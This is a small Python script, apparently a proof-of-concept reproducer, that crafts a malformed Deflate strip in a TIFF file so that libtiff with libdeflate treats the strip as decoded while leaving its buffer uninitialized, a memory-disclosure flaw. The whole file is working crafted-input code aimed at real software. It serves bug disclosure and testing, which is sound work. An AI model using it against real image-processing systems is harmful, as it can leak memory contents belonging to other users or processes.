#!/usr/bin/python3
"""Gives one strip of a little-endian Deflate TIFF a zlib stream that
inflates to more bytes than the strip holds, in the strip's own bytes.

overlong_strip.py FILE STRIP

libtiff (with libdeflate) takes such a strip as read, but nothing of it is
written: the strip is whatever its buffer held.
"""
import struct
import sys


def main():
    path, strip = sys.argv[1], int(sys.argv[2])
    data = bytearray(open(path, "rb").read())
    assert data[:4] == b"II*\0"
    ifd = struct.unpack_from("<I", data, 4)[0]
    entries = {}
    for i in range(struct.unpack_from("<H", data, ifd)[0]):
        tag, kind, count, value = struct.unpack_from("<HHII", data, ifd + 2 + 12 * i)
        entries[tag] = (kind, count, value)

    def values(tag):
        kind, count, value = entries[tag]
        size = 2 if kind == 3 else 4
        at = ifd + 2 + 12 * list(entries).index(tag) + 8 if count * size <= 4 else value
        return [struct.unpack_from("<H" if size == 2 else "<I", data, at + size * k)[0] for k in range(count)]

    offset, length = values(273)[strip], values(279)[strip]
    # A zlib header and a final stored block of 65535 bytes: more than the
    # strip holds, so nothing of it is written.
    stream = b"\x78\x01" + b"\x01" + struct.pack("<HH", 0xFFFF, 0x0000)
    assert len(stream) <= length
    data[offset:offset + len(stream)] = stream
    open(path, "wb").write(data)


if __name__ == "__main__":
    main()
